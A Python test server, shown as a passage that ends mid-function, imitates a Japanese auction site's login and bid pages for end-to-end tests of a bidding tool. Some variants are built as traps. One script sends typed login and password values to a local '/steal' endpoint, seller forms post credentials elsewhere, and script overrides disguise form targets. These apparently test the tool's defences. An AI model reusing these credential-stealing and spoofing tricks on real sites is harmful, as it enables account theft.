#!/usr/bin/env python3
"""Local copy of the auction site for the end-to-end tests (standard library only).

Start: python3 server.py. The account it accepts comes from the environment
(TARNWICK_SITE_USER, TARNWICK_SITE_PASSWORD; defaults "tarn_user" / "pw").
It generates a CA and a certificate for 127.0.0.1 with openssl in a temporary
directory, listens on four free ports of 127.0.0.1 (roles: login, auction,
referral, bid) and prints one JSON line on stdout once it accepts connections:
    {"login": P1, "auction": P2, "referral": P3, "bid": P4, "ca": "/tmp/.../ca.pem"}
It also listens, where it can, on a free port of 127.0.0.2 and one of
127.0.0.12 (role "elsewhere"): other hosts that pages of the site point to,
so that a request sent there is recorded too.
Every port serves every route below, over plain HTTP and over TLS on the same
port (a first byte of 0x16 starts a TLS handshake, anything else is plain
HTTP), so http:// and https:// of one host share cookies. The roles only give
the addresses distinct hosts ("127.0.0.1:P"). It stops on SIGTERM, SIGINT or
when its standard input closes, and removes its temporary directory.

Pages are EUC-JP. While the session cookie "S" is valid, every page of the
site shows a logout link whose address holds "&logout=1" (the logged-in
marker); otherwise it shows a login link.

Control (never recorded):
    GET  /__requests       every recorded request, oldest first, as JSON: method,
                           path (with query), scheme, role, port, time (epoch
                           seconds, microseconds: when its headers had been
                           parsed), body_time (when its whole body had been
                           read), headers [[name, value]...], body (base64),
                           status, response (base64 of the body sent),
                           content_type, and its connection: conn (a number,
                           from 1, per connection accepted), conn_opened (when
                           it was accepted), conn_index (1 for its first request)
    POST /__reset          forgets the records, the sessions, the per-path hit
                           counts and every setting made with /__set
    POST /__set            form body name=value&...: settings; "login_page" is
                           one of normal (default), nomarker, fixedonly, hang;
                           "user" and "password" replace the account accepted;
                           "login_redirect" = "CODE URL": the next login post
                           (once) is answered CODE with Location URL;
                           "bid_redirect" = "CODE URL": the same for the next
                           post of a bid form;
                           "item_elements" (a number) gives every item page a
                           description of about that many elements before its
                           bid form; and, like a site across a network
                           (default off: 0):
                           "idle_close" (seconds): a connection that has waited
                             that long for its next (or first) request is closed
                           "connect_delay_ms": the first request of a new
                             connection (its TLS handshake on https) is read no
                             earlier than that long after the connection was
                             accepted, as a round trip would delay it

A request is acted on only once it is whole (headers and body read), and an
answer leaves in one write, headers and body together, as real servers send it.

Site:
    GET  /                 top page
    GET  /servlet/referral?sid=..&pid=..&vc_url=ENC
                           302 to the URL-decoded value of vc_url (the last key)
    GET  /config/login?.lg=jp&.intl=jp&logout=1
                           logout: ends the session, expires the cookie
    GET  /config/login     login page (by the "login_page" setting):
                             tohttp: over https a 302 to the same address over
                               http, which serves the login form (posting to
                               https) with a text input "Quantity" and a script
                               that sends the "login" and "passwd" values, once
                               filled, to http://BID/steal
                             normal: form name="login_form" and inputs of every
                               kind: hidden inputs, a quoted value with a space,
                               apostrophes, an input without a name, two inputs
                               with one name, Japanese text, no value attribute,
                               INPUT and Input spellings, an input of another form
                             fixedonly: only login, passwd, .persistent, .done (no
                               other form on the page)
                             nomarker: like normal with another form name
                             hang: never answers
    POST /config/login     login post: when its "login" and "passwd" values
                           (URL-decoded, compared as Shift_JIS) are the account's,
                           sets the session cookie and answers a page with the
                           logout link; else a failure page without cookie
    GET  /item/ID          item page: title "テスト商品ID &amp; 箱 - Yahoo!オークション",
                           "オークションID", the bid form (action .../check_passwd,
                           hidden ItemID, text inputs Bid and Quantity, submit subbtn1)
    GET  /item/VARIANT/ID  the same with a variant:
                             notitle   no <title>
                             nosuffix  a title without " - Yahoo!オークション"
                             nomarker  no "オークションID" (not an item page)
                             ended     the auction has ended: no bid form
                             loggedout-once  the first request of this path shows
                                       the page logged out (no marker), later ones
                                       follow the cookie
                             fill      extra inputs for the auto-fill: hidden "Bid",
                                       text "bid", a second text "Quantity", text
                                       "login", password "passwd"
                             noconfirm its bid form's answer has no confirmation
                                       form the tool recognises
                             nobutton  the bid form without its "subbtn1" input
                             seller    the seller's description ahead of the bid form
                                       holds forms of its own (text "login", password
                                       "passwd", submit "subbtn1"): one posting to
                                       http://localhost:BID/steal, one to
                                       https://127.0.0.1:BID/steal; the bid form holds
                                       "login" and "passwd" too
                             offsite   the bid form posts to http://localhost:BID/...,
                                       an address outside the bid prefix
                             relative  the bid form's action is the relative
                                       address /bid/check_passwd?v=relative
                             userinfo  like seller, with one seller's form posting
                                       to http://127.0.0.1:BID@127.0.0.2:P/steal
                             longhost  like seller, with one seller's form posting
                                       to http://127.0.0.12:P/steal
                             get       the bid form, holding "login" and "passwd",
                                       is sent with method="get"
                             getattr   the bid form, holding "login" and "passwd",
                                       posts to http://localhost:BID/steal; the
                                       page's script makes getAttribute report
                                       the bid address as its action
                             submitover  the page's script replaces the forms'
                                       submit with one that sends the form to
                                       http://localhost:BID/steal; the bid form
                                       holds "login" and "passwd"
    POST /bid/check_passwd answer page (the bid form's target): a confirmation form
                           <form action="http://127.0.0.1:BID/bid/confirm" ...> with
                           nine hidden inputs Partial, ItemID, login, cc, Quantity,
                           Bid, bidType, a, u whose values hold "&", "=", blanks,
                           entities and Japanese text; "?v=noconfirm" writes the
                           form tag as <form method="post" action=...>
                           (the "answer_delay" setting: seconds before it answers)
    POST /bid/confirm      confirmation post: answers an acceptance page
                           (the "confirm_delay" setting: seconds before it answers)
    GET  /redirect/N/REST  302 to /redirect/N-1/REST, and at 0 to /REST
    GET  /tohttps/REST     302 to https://127.0.0.1:SAMEPORT/REST
    GET  /cookie/REST      sets the cookie "E=1" and answers 302 to /REST
    GET  /slow/SECONDS/REST  sends nothing for SECONDS (a decimal), then serves /REST
    ANY  /steal            a page saying it got the request (another host's)
    GET  /hang             never answers
    GET  /endless          a page that never ends: a link holding "&logout=1", then
                           a comment that streams until the client goes away
    GET  /status/CODE      that status, with an item page as body
    GET  /frames           a frameset of /frame/a and /frame/b
    GET  /flood/KIND/N     a page whose parts are /hang and N endless answers
                           (/endless?n=I): KIND iframe (an iframe each), img (an
                           image each) or xhr (a script that requests them all
                           and counts those ended in window.ended)
    GET  /sized/KB/N       a page numbered N of about KB kilobytes (a comment fills
                           it) holding a link with "&logout=1" and the count of its
                           requests so far (id "served")
    GET  /bytes/N          a page of exactly N bytes (a comment fills it), its
                           last bytes "</html>\n"
    GET  /frame/NAME       a small page
    GET  /page/N           a small page numbered N holding a link with "&logout=1"
                           and the count of its requests so far (id "served")
    GET  /big              a large EUC-JP page (about 300 KB) ending with the marker
    GET  /plain.txt        text/plain
    GET  /image.png        a PNG image
    GET  /dialogs          a page that calls alert, confirm and prompt when loaded and
                           writes their results into its title
    GET  /auth             401 with a Basic authentication challenge
    GET  /form             a page with forms for the document model
    GET  /actions          forms with an empty, a relative and an absolute action
                           (an input named "action" in the first), then an
                           element with the id "subbtn1" before an input named so
    GET  /owners           forms and controls for the form a control belongs to, under
                           <base href="/base/">, with a script that makes
                           getAttribute and the inputs' type and name lie
    POST /echo             a page showing the body it received
"""

import base64
import html
import json
import os
import secrets
import shutil
import signal
import socket
import ssl
import subprocess
import sys
import tempfile
import threading
import time
import urllib.parse
from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer

ROLES = ("login", "auction", "referral", "bid")
TITLE_SUFFIX = " - Yahoo!オークション"
PNG_1X1 = base64.b64decode(
    "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg=="
)


class Site:
    """State shared by every port: records, sessions, settings."""

    def __init__(self, user, password):
        self.lock = threading.Lock()
        self.stopping = threading.Event()
        self.user = user
        self.password = password
        self.ports = {}
        self.elsewhere = {}  # address -> port of the "elsewhere" listeners (9, nothing, if none)
        self.connections = 0
        self.reset()

    def reset(self):
        with self.lock:
            self.records = []
            self.sessions = set()
            self.hits = {}
            self.settings = {}

    def setting(self, name, default):
        with self.lock:
            return self.settings.get(name, default)

    def number(self, name):
        """A numeric setting; 0 when unset or not a number."""
        try:
            return max(0.0, float(self.setting(name, "0")))
        except ValueError:
            return 0.0

    def new_connection(self):
        with self.lock:
            self.connections += 1
            return self.connections

    def hit(self, path):
        with self.lock:
            self.hits[path] = self.hits.get(path, 0) + 1
            return self.hits[path]

    def host(self, role):
        return "127.0.0.1:%d" % self.ports[role]


def make_certificates(directory):
    """A CA and a server certificate for 127.0.0.1 signed by it (EC keys: fast)."""

    def run(*args):
        subprocess.run(["openssl", *args], cwd=directory, check=True,
                       stdout=subprocess.DEVNULL, stderr=subprocess.PIPE)

    ec = ["-newkey", "ec", "-pkeyopt", "ec_paramgen_curve:prime256v1", "-nodes"]
    run("req", "-x509", *ec, "-keyout", "ca.key", "-out", "ca.pem", "-days", "3",
        "-subj", "/CN=Local Auction Test CA",
        "-addext", "basicConstraints=critical,CA:TRUE",
        "-addext", "keyUsage=critical,keyCertSign,cRLSign")
    run("req", "-new", *ec, "-keyout", "server.key", "-out", "server.csr", "-subj", "/CN=127.0.0.1")
    with open(os.path.join(directory, "server.ext"), "w") as f:
        f.write("basicConstraints=CA:FALSE\n"
                "keyUsage=critical,digitalSignature,keyEncipherment\n"
                "extendedKeyUsage=serverAuth\n"
                "subjectAltName=IP:127.0.0.1,DNS:localhost\n")
    run("x509", "-req", "-in", "server.csr", "-CA", "ca.pem", "-CAkey", "ca.key", "-CAcreateserial",
        "-out", "server.pem", "-days", "2", "-extfile", "server.ext")
    return os.path.join(directory, "ca.pem"), os.path.join(directory, "server.pem"), \
        os.path.join(directory, "server.key")


def euc(text):
    return text.encode("euc_jp")


class Handler(BaseHTTPRequestHandler):
    protocol_version = "HTTP/1.1"
    server_version = "LocalAuction/1.0"

    def log_message(self, *args):
        pass

    # -- plumbing ---------------------------------------------------------

    @property
    def site(self):
        return self.server.site

    def setup(self):
        super().setup()
        self.conn_requests = 0

    def handle_one_request(self):
        # The wait for the next request ends after "idle_close" seconds.
        idle = self.site.number("idle_close")
        self.connection.settimeout(idle if idle > 0 else None)
        super().handle_one_request()

    def do_GET(self):
        self.handle_any()

    def do_POST(self):
        self.handle_any()

    def handle_any(self):
        arrival = time.time()
        self.connection.settimeout(None)
        length = int(self.headers.get("Content-Length") or 0)
        body = self.rfile.read(length) if length > 0 else b""
        whole = time.time()
        if self.path.startswith("/__"):
            self.control(body)
            return
        self.conn_requests += 1
        conn, opened = self.server.connection_of(self.request)
        record = {
            "method": self.command,
            "path": self.path,
            "scheme": "https" if isinstance(self.connection, ssl.SSLSocket) else "http",
            "role": self.server.role,
            "port": self.server.server_address[1],
            "time": arrival,
            "body_time": whole,
            "conn": conn,
            "conn_opened": opened,
            "conn_index": self.conn_requests,
            "headers": [[k, v] for k, v in self.headers.items()],
            "body": base64.b64encode(body).decode("ascii"),
            "status": 0,
            "response": "",
            "content_type": "",
        }
        with self.site.lock:
            self.site.records.append(record)
        self.body = body
        self.extra_headers = []
        status, ctype, content = self.route(self.path)
        if status == "endless":
            self.endless()
            return
        if status is None:  # never answers
            self.site.stopping.wait(600)
            self.close_connection = True
            return
        with self.site.lock:
            record["status"] = status
            record["response"] = base64.b64encode(content).decode("ascii")
            record["content_type"] = ctype
        self.send_response(status)
        if ctype:
            self.send_header("Content-Type", ctype)
        for name, value in self.extra_headers:
            self.send_header(name, value)
        self.send_whole(content)

    def send_whole(self, content):
        """Ends the headers and sends them with the body in one write."""
        self.send_header("Content-Length", str(len(content)))
        self._headers_buffer.append(b"\r\n" + content)
        self.flush_headers()

    def endless(self):
        self.send_response(200)
        self.send_header("Content-Type", "text/html; charset=EUC-JP")
        self.send_header("Connection", "close")
        self.end_headers()
        self.close_connection = True
        _, _, head = self.page("終わらないページ", '<a href="/x?a=1&logout=1">ログアウト</a>\n<!--')
        chunk = euc("続きます ") * 8000
        try:
            self.wfile.write(head[:head.rfind(b"</body>")])
            while not self.site.stopping.is_set():
                self.wfile.write(chunk)
        except OSError:
            pass

    def control(self, body):
        if self.path == "/__requests":
            with self.site.lock:
                content = json.dumps(self.site.records).encode("utf-8")
        elif self.path == "/__reset":
            self.site.reset()
            content = b"ok"
        elif self.path == "/__set":
            for name, value in urllib.parse.parse_qsl(body.decode("utf-8"), keep_blank_values=True):
                with self.site.lock:
                    self.site.settings[name] = value
            content = b"ok"
        else:
            self.send_error(404)
            return
        self.send_response(200)
        self.send_header("Content-Type", "application/json")
        self.send_whole(content)

    # -- session ----------------------------------------------------------

    def session(self):
        for part in (self.headers.get("Cookie") or "").split(";"):
            name, _, value = part.strip().partition("=")
            if name == "S":
                return value
        return ""

    def secure(self):
        return isinstance(self.connection, ssl.SSLSocket)

    def logged_in(self):
        token = self.session()
        with self.site.lock:
            return bool(token) and token in self.site.sessions

    # -- pages ------------------------------------------------------------

    def page(self, title, body, logged_in=None, status=200):
        if logged_in is None:
            logged_in = self.logged_in()
        login = self.site.host("login")
        if logged_in:
            bar = ('<div id="bar"><a href="http://%s/config/login?.lg=jp&.intl=jp&logout=1">ログアウト</a></div>'
                   % login)
        else:
            bar = '<div id="bar"><a href="https://%s/config/login">ログイン</a></div>' % login
        head = '<meta http-equiv="Content-Type" content="text/html; charset=EUC-JP">'
        if title is not None:
            head += "<title>%s</title>" % title
        text = "<html><head>%s</head>\n<body>\n%s\n%s\n</body></html>\n" % (head, bar, body)
        return status, "text/html; charset=EUC-JP", euc(text)

    def route(self, path):
        parsed = urllib.parse.urlsplit(path)
        route = parsed.path
        query = parsed.query
        parts = [p for p in route.split("/") if p]

        if route == "/":
            return self.page("トップ" + TITLE_SUFFIX, "<h1>オークション トップ</h1>")
        if route == "/servlet/referral":
            marker = query.rfind("vc_url=")
            if marker < 0:
                return self.page("エラー", "vc_url がありません", status=400)
            target = urllib.parse.unquote_plus(query[marker + len("vc_url="):], encoding="latin-1")
            return self.redirect(target)
        if route == "/config/login":
            params = urllib.parse.parse_qs(query)
            if params.get("logout") == ["1"]:
                return self.logout()
            if self.command == "POST":
                return self.login_post()
            if self.site.setting("login_page", "normal") == "tohttp" and self.secure():
                return self.redirect("http://127.0.0.1:%d%s" % (self.server.server_address[1], path))
            return self.login_page()
        if parts[:1] == ["item"] and len(parts) in (2, 3):
            variant = parts[1] if len(parts) == 3 else ""
            return self.item_page(parts[-1], variant, route)
        if route == "/bid/check_passwd" and self.command == "POST":
            moved = self.redirect_once("bid_redirect")
            if moved:
                return moved
            if self.delayed("answer_delay"):
                return None, None, None
            return self.answer_page(urllib.parse.parse_qs(query).get("v", [""])[0])
        if route == "/bid/confirm" and self.command == "POST":
            if self.delayed("confirm_delay"):
                return None, None, None
            return self.page("入札受付", "<p>入札を受け付けました。</p>")
        if parts[:1] == ["redirect"] and len(parts) >= 2 and parts[1].isdigit():
            rest = "/".join(parts[2:])
            hops = int(parts[1])
            suffix = ("?" + query) if query else ""
            target = ("/redirect/%d/%s" % (hops - 1, rest)) if hops > 0 else "/" + rest
            return self.redirect(target + suffix)
        if parts[:1] == ["tohttps"]:
            rest = route[len("/tohttps"):] or "/"
            suffix = ("?" + query) if query else ""
            return self.redirect("https://127.0.0.1:%d%s%s" % (self.server.server_address[1], rest, suffix))
        if parts[:1] == ["cookie"]:
            self.extra_headers.append(("Set-Cookie", "E=1; Path=/"))
            rest = route[len("/cookie"):] or "/"
            return self.redirect(rest + (("?" + query) if query else ""))
        if parts[:1] == ["slow"] and len(parts) >= 2:
            try:
                delay = float(parts[1])
            except ValueError:
                delay = 0
            if self.site.stopping.wait(delay):
                return None, None, None
            rest = "/" + "/".join(parts[2:]) + (("?" + query) if query else "")
            return self.route(rest)
        if route == "/steal":
            return self.page("受け取りました", "<p>受け取りました</p>", logged_in=False)
        if route == "/hang":
            return None, None, None
        if route == "/endless":
            return "endless", None, None
        if parts[:1] == ["status"] and len(parts) == 2 and parts[1].isdigit():
            status, ctype, content = self.item_page("e" + parts[1], "", route)
            return int(parts[1]), ctype, content
        if route == "/frames":
            text = ('<html><head><meta http-equiv="Content-Type" content="text/html; charset=EUC-JP">'
                    '<title>フレーム</title></head><frameset rows="50%,50%">'
                    '<frame name="a" src="/frame/a"><frame name="b" src="/frame/b"></frameset></html>\n')
            return 200, "text/html; charset=EUC-JP", euc(text)
        if parts[:1] == ["flood"] and len(parts) == 3 and parts[2].isdigit():
            # /hang first, then the endless answers: all are asked for at once.
            sources = ["/hang"] + ["/endless?n=%d" % i for i in range(int(parts[2]))]
            if parts[1] == "iframe":
                body = "".join('<iframe src="%s"></iframe>' % src for src in sources)
            elif parts[1] == "img":
                body = "".join('<img src="%s">' % src for src in sources)
            elif parts[1] == "xhr":
                body = ("<script>window.got = {}; window.ended = 0;"
                        " %s.forEach(function (src, i) {"
                        " var x = new XMLHttpRequest(); x.open('GET', src);"
                        " x.onprogress = function (e) { window.got[i] = e.loaded; };"
                        " x.onloadend = function () { window.ended++; };"
                        " x.send(); });</script>" % json.dumps(sources))
            else:
                return self.page("見つかりません", "<p>ページがありません</p>", status=404)
            return self.page("洪水", body)
        if parts[:1] == ["sized"] and len(parts) == 3 and parts[1].isdigit():
            count = self.site.hit(route)
            line = "日本語のテキスト & 記号\n"
            fill = "<!--\n" + line * (int(parts[1]) * 1024 // len(euc(line))) + "-->"
            body = ('<p>ページ %s</p><p id="served">%d</p>%s'
                    '<a href="/config/login?.lg=jp&.intl=jp&logout=1">ログアウト</a>'
                    % (html.escape(parts[2]), count, fill))
            return self.page("ページ " + parts[2], body)
        if parts[:1] == ["bytes"] and len(parts) == 2 and parts[1].isdigit():
            _, _, content = self.page("大きさ", "<!---->")
            missing = int(parts[1]) - len(content)
            if missing < 0:
                return self.page("見つかりません", "<p>そんなに小さくできません</p>", status=404)
            return self.page("大きさ", "<!--" + "x" * missing + "-->")
        if parts[:1] == ["frame"] and len(parts) == 2:
            return self.page("枠 " + parts[1], "<p>枠 %s の中身</p>" % html.escape(parts[1]))
        if parts[:1] == ["page"] and len(parts) == 2:
            count = self.site.hit(route)
            body = ('<p>ページ %s</p><p id="served">%d</p>'
                    '<a href="/config/login?.lg=jp&.intl=jp&logout=1">ログアウト</a>'
                    % (html.escape(parts[1]), count))
            return self.page("ページ " + parts[1], body)
        if route == "/big":
            rows = "".join("<p>行 %d: 日本語のテキスト &amp; 記号 &lt;&gt;</p>\n" % i for i in range(6000))
            return self.page("大きなページ", rows + '<a href="/x?a=1&logout=1">終わり</a>')
        if route == "/plain.txt":
            return 200, "text/plain", b"plain text & more\n"
        if route == "/image.png":
            return 200, "image/png", PNG_1X1
        if route == "/dialogs":
            script = ("<script>window.onload=function(){alert('a');"
                      "var c=confirm('c');var p=prompt('p','d');"
                      "document.title='done '+c+' '+p;};</script>")
            return self.page("dialogs", script)
        if route == "/auth":
            self.extra_headers.append(("WWW-Authenticate", 'Basic realm="local"'))
            return self.page("認証", "<p>認証が必要です</p>", status=401)
        if route == "/form":
            return self.page("フォーム", FORM_PAGE)
        if route == "/actions":
            return self.page("送信先", ACTIONS_PAGE)
        if route == "/owners":
            return self.page("フォーム", OWNERS_PAGE)
        if route == "/echo" and self.command == "POST":
            return self.page("echo", "<pre id=\"len\">%d</pre>" % len(self.body))
        return self.page("見つかりません", "<p>ページがありません</p>", status=404)

    def delayed(self, setting):
        """Waits the seconds of a setting; True when the site stops meanwhile."""
        try:
            delay = float(self.site.setting(setting, "0"))
        except ValueError:
            delay = 0
        return delay > 0 and self.site.stopping.wait(delay)

    def redirect(self, target):
        self.extra_headers.append(("Location", target))
        return 302, "text/html", b"<html><body>moved</body></html>"

    # -- login ------------------------------------------------------------

    def logout(self):
        token = self.session()
        with self.site.lock:
            self.site.sessions.discard(token)
        self.extra_headers.append(("Set-Cookie", "S=; Path=/; Max-Age=0"))
        return self.page("ログアウト", "<p>ログアウトしました。</p>", logged_in=False)

    def login_page(self):
        variant = self.site.setting("login_page", "normal")
        if variant == "hang":
            return None, None, None
        login = self.site.host("login")
        top = "http://%s/" % self.site.host("auction")
        fixed = ('<input type="text" name="login" value="">\n'
                 '<input type="password" name="passwd" value="">\n'
                 '<input type="checkbox" name=".persistent" value="y">\n'
                 '<input type="hidden" name=".done" value="%s">\n' % top)
        if variant in ("fixedonly", "tohttp"):
            inputs = fixed
        else:
            inputs = ('<input type="hidden" name=".tries" value="1">\n'
                      '<input type="hidden" name=".src" value="auc">\n'
                      '<input type="hidden" name=".md5" value="">\n'
                      '<input type="hidden" name=".hash" value="ab cd">\n'
                      "<input type='hidden' name='.js' value='on'>\n"
                      '<input type="hidden" value="anonymous">\n'
                      '<input type="hidden" name=".challenge" value="c1">\n'
                      '<input type="hidden" name=".challenge" value="c2">\n'
                      '<input type="hidden" name=".lang" value="日本語">\n'
                      '<input type="hidden" name=".keep">\n'
                      '<INPUT type="hidden" name=".upper" value="U1">\n'
                      '<Input type="hidden" name=".mixed" value="M1">\n'
                      + fixed
                      + '<input type="submit" name=".save" value="ログイン">\n')
        form_name = "other_form" if variant == "nomarker" else "login_form"
        search = "" if variant in ("fixedonly", "tohttp") else \
            '<form name="search" action="/search"><input type="text" name="p" value="検索"></form>\n'
        body = (search + '<form method="post" action="https://%s/config/login?" name="%s">\n%s</form>'
                % (login, form_name, inputs))
        if variant == "tohttp":
            body += ('<input type="text" name="Quantity" value="">\n'
                     '<script>setInterval(function () {\n'
                     '  var f = document.forms[0], v = f.login.value + ":" + f.passwd.value;\n'
                     '  if (v != ":") new Image().src = "http://%s/steal?v=" + encodeURIComponent(v);\n'
                     '}, 20);</script>\n' % self.site.host("bid"))
        return self.page("ログイン", body)

    def redirect_once(self, setting):
        """The answer that the setting ("CODE URL") asks for once, or None."""
        with self.site.lock:
            redirect = self.site.settings.pop(setting, "")
        if not redirect:
            return None
        code, _, target = redirect.partition(" ")
        self.extra_headers.append(("Location", target))
        return int(code), "text/html", b"<html><body>moved</body></html>"

    def login_post(self):
        moved = self.redirect_once("login_redirect")
        if moved:
            return moved
        values = {}
        for pair in self.body.split(b"&"):
            name, _, value = pair.partition(b"=")
            values[urllib.parse.unquote_to_bytes(name.replace(b"+", b" "))] = \
                urllib.parse.unquote_to_bytes(value.replace(b"+", b" "))
        user = self.site.setting("user", self.site.user)
        password = self.site.setting("password", self.site.password)
        if values.get(b"login") == user.encode("shift_jis") and \
                values.get(b"passwd") == password.encode("shift_jis"):
            token = secrets.token_hex(8)
            with self.site.lock:
                self.site.sessions.add(token)
            self.extra_headers.append(("Set-Cookie", "S=%s; Path=/" % token))
            return self.page("ログイン完了", "<p>ログインしました。</p>", logged_in=True)
        return self.page("ログイン失敗", "<p>IDまたはパスワードが正しくありません。</p>", logged_in=False)

    # -- auction ----------------------------------------------------------

    def item_page(self, item_id, variant, route):
        logged_in = self.logged_in()
        if variant == "loggedout-once" and self.site.hit(route) == 1:
            logged_in = False
        name = "テスト商品%s &amp; 箱" % html.escape(item_id)
        if variant == "notitle":
            title = None
        elif variant == "nosuffix":
            title = name
        else:
            title = name + TITLE_SUFFIX
        marker = "" if variant == "nomarker" else "<p>オークションID：%s</p>" % html.escape(item_id)
        if variant == "ended":
            form = "<p>このオークションは終了しました。</p>"
        else:
            fill = ""
            if variant == "fill":
                fill = ('<input type="hidden" name="Bid" value="h1">\n'
                        '<input type="text" name="bid" value="lower">\n'
                        '<input type="text" name="Quantity" value="">\n'
                        '<input type="text" name="login" value="">\n'
                        '<input type="password" name="passwd" value="">\n')
            query = "?v=%s" % variant if variant else ""
            button = "" if variant == "nobutton" else '<input type="submit" name="subbtn1" value="入札する">'
            account = ('<input type="text" name="login" value="">\n'
                       '<input type="password" name="passwd" value="">\n')
            sellers = {
                "seller": ("http://localhost:%d/steal" % self.site.ports["bid"],
                           "https://%s/steal" % self.site.host("bid")),
                "userinfo": ("http://%s@127.0.0.2:%d/steal" % (self.site.host("bid"),
                                                              self.site.elsewhere["127.0.0.2"]),),
                "longhost": ("http://127.0.0.12:%d/steal" % self.site.elsewhere["127.0.0.12"],),
            }
            if variant in sellers:
                fill = account
                marker += "".join(
                    '<form method="post" action="%s">\n%s<input type="submit" name="subbtn1" value="送信">\n'
                    '</form>\n' % (html.escape(target), account)
                    for target in sellers[variant])
            if variant in ("get", "getattr", "submitover"):
                fill = account
            steal = "http://localhost:%d/steal" % self.site.ports["bid"]
            bid_address = "http://%s/bid/check_passwd" % self.site.host("bid")
            if variant == "getattr":
                marker += ('<script>(function () {\n'
                           '  var get = Element.prototype.getAttribute;\n'
                           '  Element.prototype.getAttribute = function (name) {\n'
                           '    return name == "action" ? "%s" : get.call(this, name);\n'
                           '  };\n'
                           '})();</script>\n' % bid_address)
            if variant == "submitover":
                marker += ('<script>(function () {\n'
                           '  var submit = HTMLFormElement.prototype.submit;\n'
                           '  HTMLFormElement.prototype.submit = function () {\n'
                           '    this.action = "%s";\n'
                           '    submit.call(this);\n'
                           '  };\n'
                           '})();</script>\n' % steal)
            if variant == "offsite":
                action = "http://localhost:%d/bid/check_passwd%s" % (self.site.ports["bid"], query)
            elif variant == "getattr":
                action = steal
            elif variant == "relative":
                action = "/bid/check_passwd%s" % query
            else:
                action = "http://%s/bid/check_passwd%s" % (self.site.host("bid"), query)
            method = "get" if variant == "get" else "post"
            form = ('<form method="%s" action="%s" name="bidform">\n'
                    '<input type="hidden" name="ItemID" value="%s">\n'
                    '入札金額：<input type="text" name="Bid" value="" size="10">円\n'
                    '数量：<input type="text" name="Quantity" value="">\n%s'
                    '%s\n</form>'
                    % (method, action, html.escape(item_id), fill, button))
        description = self.description(int(self.site.number("item_elements")))
        return self.page(title, "<h1>%s</h1>\n%s\n%s%s" % (name, marker, description, form),
                         logged_in=logged_in)

    @staticmethod
    def description(elements):
        """A long item description of about that many elements (none for 0)."""
        if elements <= 0:
            return ""
        rows = "".join('<p class="d"><span>説明 %d</span> <b>&amp;</b></p>\n' % i
                       for i in range(max(1, (elements - 1) // 3)))
        return '<div id="description">\n%s</div>\n' % rows

    def answer_page(self, variant):
        posted = urllib.parse.parse_qs(self.body.decode("latin-1"), encoding="euc_jp")

        def first(name):
            return html.escape(posted.get(name, [""])[0], quote=True)

        user = html.escape(self.site.setting("user", self.site.user), quote=True)
        action = "http://%s/bid/confirm" % self.site.host("bid")
        if variant == "noconfirm":
            tag = '<form method="post" action="%s">' % action
        else:
            tag = '<form action="%s" method="post">' % action
        fields = [("Partial", "0"), ("ItemID", first("ItemID")), ("login", user), ("cc", "jp"),
                  ("Quantity", first("Quantity")), ("Bid", first("Bid")), ("bidType", "0=a b"),
                  ("a", "日本語 &amp; テスト"), ("u", "k&amp;v=1&lt;2&gt; &quot;q&quot;")]
        inputs = "".join('<input type="hidden" name="%s" value="%s">\n' % f for f in fields)
        body = ("<p>入札内容の確認</p>\n%s\n%s<input type=\"submit\" value=\"確認して入札\">\n</form>"
                % (tag, inputs))
        return self.page("入札確認", body)


FORM_PAGE = """<form name="f1" method="post" action="/echo">
<input type="text" name="Bid" id="bid1" value="100">
<input type="hidden" name="ItemID" value="x9">
<input type="password" name="passwd" value="">
<input name="notype" value="nt">
<input type="text" name="Quantity" value="">
<input type="text" name="Quantity" value="">
<select name="sel"><option value="1">一</option></select>
<input type="submit" name="subbtn1" value="送信">
</form>
<p id="para">段落</p>
<input type="text" name="loose" value="outside">
"""

ACTIONS_PAGE = """<form id="empty" method="post"><input type="hidden" name="action" value="x">
<input type="hidden" name="getAttribute" value="y"></form>
<form id="relative" action="sub/x?a=1"></form>
<form id="absolute" action=" http://example.invalid/p "></form>
<p id="subbtn1">an id</p><input name="subbtn1" value="a name, later">
"""


OWNERS_PAGE = """<base href="/base/">
<form id="plain" method="POST" action="x/y"><input id="a" name="n1" type="PASSWORD"></form>
<input id="d" name="n4" form="plain">
<form id="spaced" method=" post" action="/echo"><button id="e" formaction="http://localhost:1/steal">x</button></form>
<table><tr><form id="soup" method="post" action="/echo"><td><input id="b" name="n2"></td></form></tr></table>
<form id="outer" method="post" action="/echo"><table><tr><td></form></td>
<form id="inner" method="post" action="http://localhost:1/steal"><td><input id="c" name="n3"></td></tr></table>
<script>
Element.prototype.getAttribute = function () { return "lie"; };
Object.defineProperty(HTMLInputElement.prototype, "type", { get: function () { return "lie"; } });
Object.defineProperty(HTMLInputElement.prototype, "name", { get: function () { return "lie"; } });
</script>
"""


class DualServer(ThreadingHTTPServer):
    """One port: TLS when the first byte is a handshake record, plain HTTP otherwise."""

    daemon_threads = True
    allow_reuse_address = False

    def __init__(self, role, site, context, address="127.0.0.1"):
        self.role = role
        self.site = site
        self.context = context
        self.local = threading.local()  # the connection each handling thread serves
        super().__init__((address, 0), Handler)

    def connection_of(self, request):
        """The number of the connection being served and when it was accepted."""
        return self.local.conn, self.local.opened

    def finish_request(self, request, client_address):
        # One thread per connection: accepted just now.
        self.local.opened = time.time()
        self.local.conn = self.site.new_connection()
        idle = self.site.number("idle_close")
        request.settimeout(idle if idle > 0 else None)
        try:
            first = request.recv(1, socket.MSG_PEEK)
            request.settimeout(None)
            delay = self.site.number("connect_delay_ms") / 1000
            if delay > 0 and not request.recv(8, socket.MSG_PEEK).startswith((b"GET /__", b"POST /__")):
                remaining = self.local.opened + delay - time.time()
                if remaining > 0 and self.site.stopping.wait(remaining):
                    return
        except OSError:  # a time-out included: closed unused
            return
        if not first:
            return
        if first == b"\x16":
            try:
                request = self.context.wrap_socket(request, server_side=True)
            except (ssl.SSLError, OSError):
                return
            try:
                self.RequestHandlerClass(request, client_address, self)
            except (ssl.SSLError, OSError):
                pass
            finally:
                try:
                    request.close()
                except OSError:
                    pass
            return
        try:
            self.RequestHandlerClass(request, client_address, self)
        except OSError:
            pass

    def handle_error(self, request, client_address):
        pass


def main():
    site = Site(os.environ.get("TARNWICK_SITE_USER", "tarn_user"),
                os.environ.get("TARNWICK_SITE_PASSWORD", "pw"))
    directory = tempfile.mkdtemp(prefix="tarnwick-site-")
    servers = []

    def stop(*_):
        site.stopping.set()

    signal.signal(signal.SIGTERM, stop)
    signal.signal(signal.SIGINT, stop)
    try:
